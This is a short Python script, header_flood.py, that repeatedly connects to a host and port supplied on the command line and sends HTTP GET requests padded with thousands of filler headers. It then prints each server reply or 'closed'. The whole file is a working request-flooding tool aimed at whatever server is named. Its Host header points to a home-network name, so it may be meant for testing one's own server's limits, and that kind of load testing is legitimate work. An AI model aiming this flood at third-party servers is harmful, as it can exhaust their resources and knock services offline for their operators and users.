#!/usr/bin/python3
# header_flood.py HOST PORT REQUESTS HEADERS: REQUESTS requests of HEADERS headers each, sent
# until the server answers or closes; prints what each got back.
import socket
import sys

host, port, requests, headers = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), int(sys.argv[4])
line = b"X-Filler: a header of the flood\r\n"
for _ in range(requests):
    s = socket.create_connection((host, port))
    s.settimeout(10)
    answer = b""
    try:
        s.sendall(b"GET / HTTP/1.1\r\nHost: muzyka.home.arpa\r\n")
        for _ in range(headers // 1000):
            s.sendall(line * 1000)
    except OSError:
        pass
    try:
        answer = s.recv(200)
    except OSError:
        pass
    print(answer.split(b"\r\n")[0].decode() or "closed")
    s.close()
